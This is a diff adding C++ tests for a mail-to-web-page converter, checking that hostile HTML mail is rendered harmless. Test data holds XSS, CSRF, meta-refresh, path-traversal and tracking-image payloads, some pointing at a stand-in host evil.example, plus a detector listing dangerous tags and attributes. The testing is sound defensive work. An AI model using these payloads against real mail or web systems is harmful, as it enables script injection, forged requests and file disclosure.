@@ -5,6 +5,7 @@
 // back as something a browser runs.
 #include <algorithm>
 #include <chrono>
+#include <map>
 #include <filesystem>
 #include <regex>
 #include <set>
@@ -276,6 +277,150 @@ TEST_F(HostileBoxTest, AttachmentsNeverTakeTheBoxsFilesAndComeBackHarmless) {
         EXPECT_NE(part.body.find(Marker(row)), std::string::npos) << links[0] << ": " << part.body;
         ExpectHarmless(part, links[0]);
     }
+}
+
+// Every file of the user's tree and its bytes: what a request may not change.
+std::map<std::string, std::string> TreeSnapshot(const std::string& dir) {
+    std::map<std::string, std::string> files;
+    for (const auto& entry : std::filesystem::recursive_directory_iterator(dir))
+        if (entry.is_regular_file()) files[entry.path().string()] = ReadWholeFile(entry.path().string());
+    return files;
+}
+
+// An HTML body as a mail sends it; `origin` stands for the host's own address.
+struct PageAttack {
+    const char* what;
+    std::string subject;
+    std::string html;
+};
+
+std::vector<PageAttack> PageAttacks() {
+    return {
+        {"script", "s", "<script>alert(1)</script><SCRIPT SRC=//evil.example/x.js></SCRIPT>"},
+        {"handlers", "s", "<p onclick=alert(1) OnMouseOver='x()'>a</p><img src=x onerror=alert(1)><body onload=x()>"},
+        {"script addresses", "s",
+         "<a href=\"javascript:alert(1)\">a</a><a href=\" j&#x61;vascript:alert(1)\">b</a>"
+         "<a href=\"jav\tascript:x()\">c</a><a href=\"vbscript:x\">d</a><a href=\"data:text/html,<script>x</script>\">e</a>"
+         "<img src=\"data:image/svg+xml,<svg onload=alert(1)>\">"},
+        {"forms", "s", "<form action=\"ORIGIN/x/user\" method=post><input name=TYPE value=SAVEUSER>"
+                       "<button formaction=\"ORIGIN/x/user\">go</button></form>"},
+        {"refresh and base", "s", "<meta http-equiv=refresh content=\"0;url=ORIGIN/x/user?TYPE=SAVEUSER\">"
+                                  "<base href=\"http://evil.example/\"><a href=\"x\">relative</a>"},
+        {"frames and objects", "s", "<iframe src=\"ORIGIN/x/user?TYPE=USER&USER=taro\"></iframe>"
+                                    "<object data=x></object><embed src=x><svg><script>x()</script></svg>"},
+        {"style tricks", "s",
+         "<style>body{background:url(http://evil.example/o)}</style>"
+         "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:url(//evil.example/x)\">over</div>"
+         "<p style=\"color: red; background-image: u\\72l(x); width: expression(alert(1))\">c</p>"
+         "<link rel=stylesheet href=//evil.example/c.css>"},
+        {"remote images tell the sender", "s", "<img src=\"http://evil.example/track.gif\"><img src=//evil.example/t>"},
+        {"links that would change data", "s",
+         "<a href=\"ORIGIN/x/user?TYPE=SAVEUSER&USER=taro&EMAIL=evil%40example&POP301=evil.example\">save</a>"
+         "<a href=\"ORIGIN/x/receive?TYPE=RECEIVE&USER=taro\">fetch</a>"
+         "<a href=\"ORIGIN/x/book?TYPE=DELETE&USER=taro&NAME=x\">book</a>"
+         "<a href=\"ORIGIN/logout\">logout</a><img src=\"ORIGIN/x/user?TYPE=SAVEUSER&USER=taro&EMAIL=img%40x\">"},
+        {"cid images naming the box's files", "s",
+         "<img src=\"cid:summary.htm\"><img src=\"cid:../password.dat\"><img src=\"cid:%2e%2e%2fpassword.dat\">"
+         "<img src=\"summary.htm\"><img src=\"/x/user?TYPE=SHOWATTACH&USER=taro&BOX=IN&FILE=counter.dat\">"},
+        {"markup in the subject", "<script>alert('subject')</script>\"><img src=x onerror=alert(1)>--><!--",
+         "<p>x</p>"},
+        {"markup in an encoded subject", "=?utf-8?B?PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==?= &#60;b&#62;", "<p>x</p>"},
+    };
+}
+
+std::string Replaced(std::string text, const std::string& from, const std::string& to) {
+    for (size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
+        text.replace(at, from.size(), to);
+    return text;
+}
+
+// What in a page served could run, load or send: markup, handler attributes,
+// and addresses other than the web, mail, the page itself, raster data images
+// and the part files the build linked.
+std::vector<std::string> PageFaults(const std::string& page) {
+    std::vector<std::string> faults;
+    const std::string lower = ToLower(page);
+    for (const char* markup : {"<script", "<iframe", "<frame", "<object", "<embed", "<form", "<input", "<button",
+                               "<meta", "<base", "<link", "<style", "<svg", "<math", "<applet", "<template"})
+        if (lower.find(markup) != std::string::npos) faults.push_back(std::string("markup ") + markup);
+    static const std::regex handler("<[^>]*\\s(on[a-z]+|formaction|action|srcdoc|background|http-equiv)\\s*=",
+                                    std::regex::icase);
+    if (std::regex_search(page, handler)) faults.push_back("handler or loading attribute");
+    static const std::regex address("\\s(href|src)\\s*=\\s*\"([^\"]*)\"", std::regex::icase);
+    for (auto it = std::sregex_iterator(page.begin(), page.end(), address); it != std::sregex_iterator(); ++it) {
+        const std::string attribute = ToLower((*it)[1].str());
+        const std::string value = ToLower((*it)[2].str());
+        const bool web = attribute == "href" && (value.starts_with("http://") || value.starts_with("https://") ||
+                                                 value.starts_with("mailto:") || value.starts_with("#"));
+        const bool partFile = value.starts_with("/x/user?type=showattach&amp;user=taro&amp;box=in&amp;file=") ||
+                              value.starts_with("/x/user?type=message&amp;user=taro&amp;box=in&amp;file=");
+        const bool rasterData = attribute == "src" && value.starts_with("data:image/png");
+        if (!web && !partFile && !rasterData) faults.push_back(attribute + "=\"" + value + "\"");
+    }
+    static const std::regex style("style\\s*=\\s*\"([^\"]*)\"", std::regex::icase);
+    for (auto it = std::sregex_iterator(page.begin(), page.end(), style); it != std::sregex_iterator(); ++it) {
+        const std::string value = ToLower((*it)[1].str());
+        for (const char* bad : {"url", "expression", "position", "\\", "@import"})
+            if (value.find(bad) != std::string::npos) faults.push_back("style " + value);
+    }
+    return faults;
+}
+
+// The check finds what it is there for.
+TEST(HostileBoxPageCheck, FindsWhatCouldRun) {
+    for (const char* bad : {"<ScRiPt>", "<p onclick=\"x\">", "<a href=\"javascript:x\">", "<img src=\"//evil/x\">",
+                            "<a href=\"/x/user?TYPE=SAVEUSER\">", "<p style=\"position: fixed\">",
+                            "<img src=\"data:image/svg+xml,x\">", "<div background=\"x\">"})
+        EXPECT_FALSE(PageFaults(bad).empty()) << bad;
+    EXPECT_TRUE(PageFaults("<a href=\"https://x.jp/\">a</a><img src=\"data:image/png;base64,AA==\">"
+                           "<p style=\"color: red\">&lt;script&gt;</p>")
+                    .empty());
+}
+
+TEST_F(HostileBoxTest, MessagePagesRunNothingAndTheirLinksChangeNothing) {
+    const std::vector<PageAttack> attacks = PageAttacks();
+    std::vector<std::string> pages;
+    for (size_t row = 0; row < attacks.size(); ++row) {
+        const std::string html = Replaced(attacks[row].html, "ORIGIN", server.Origin());
+        const std::string id = "page" + std::to_string(row) + "@attacker.example";
+        const std::string parts =
+            Part("Content-Type: text/html; charset=utf-8", html) +
+            Part("Content-Type: text/plain\r\nContent-ID: <summary.htm>\r\nContent-Disposition: inline; "
+                 "filename=\"summary.htm\"",
+                 "cid part");
+        const std::string stored = Store(box, id, kDate, Mail(id, kDate, attacks[row].subject, parts));
+        pages.push_back(stored.substr(0, stored.size() - 4) + ".htm");
+    }
+    ASSERT_EQ(Build(), int(attacks.size())) << Tessivar_LastError();
+    WriteWholeFile(user + "/password.dat", "account\r\n");
+
+    const std::string summary = server.Get("/x/user?TYPE=SUMMARY&USER=taro&BOX=IN", cookie).body;
+    for (const std::string& fault : PageFaults(summary)) ADD_FAILURE() << "summary: " << fault;
+    EXPECT_NE(summary.find("&lt;script&gt;alert"), std::string::npos) << summary;
+    const std::string sorted = server.Get("/x/user?TYPE=SUMMARY&USER=taro&BOX=IN&SORT=2&ORDER=0", cookie).body;
+    for (const std::string& fault : PageFaults(sorted)) ADD_FAILURE() << "sorted summary: " << fault;
+
+    const auto before = TreeSnapshot(user);
+    std::vector<std::string> hostLinks;
+    for (size_t row = 0; row < attacks.size(); ++row) {
+        SCOPED_TRACE(attacks[row].what);
+        const HttpResponse shown = Get("MESSAGE", pages[row]);
+        ASSERT_EQ(shown.status, 200);
+        for (const std::string& fault : PageFaults(shown.body)) ADD_FAILURE() << fault << "\n" << shown.body;
+        static const std::regex href("href=\"(http://127\\.0\\.0\\.1:[0-9]+)([^\"]*)\"");
+        for (auto it = std::sregex_iterator(shown.body.begin(), shown.body.end(), href); it != std::sregex_iterator();
+             ++it)
+            hostLinks.push_back(Replaced((*it)[2].str(), "&amp;", "&"));
+    }
+    // A user who follows every link of the host a mail holds changes nothing.
+    EXPECT_GE(hostLinks.size(), 4u);
+    for (const std::string& link : hostLinks) {
+        const HttpResponse followed = server.Get(link, cookie);
+        // A command of an extension is refused; the logout link only offers its form.
+        if (link.starts_with("/x/")) EXPECT_NE(followed.status, 200) << link << ": " << followed.body.substr(0, 200);
+    }
+    EXPECT_TRUE(TreeSnapshot(user) == before) << "a link of a mail changed the user's data";
+    EXPECT_EQ(server.Get("/x/user?TYPE=USER&USER=taro", cookie).status, 200) << "still logged in";
 }
 
 }  // namespace
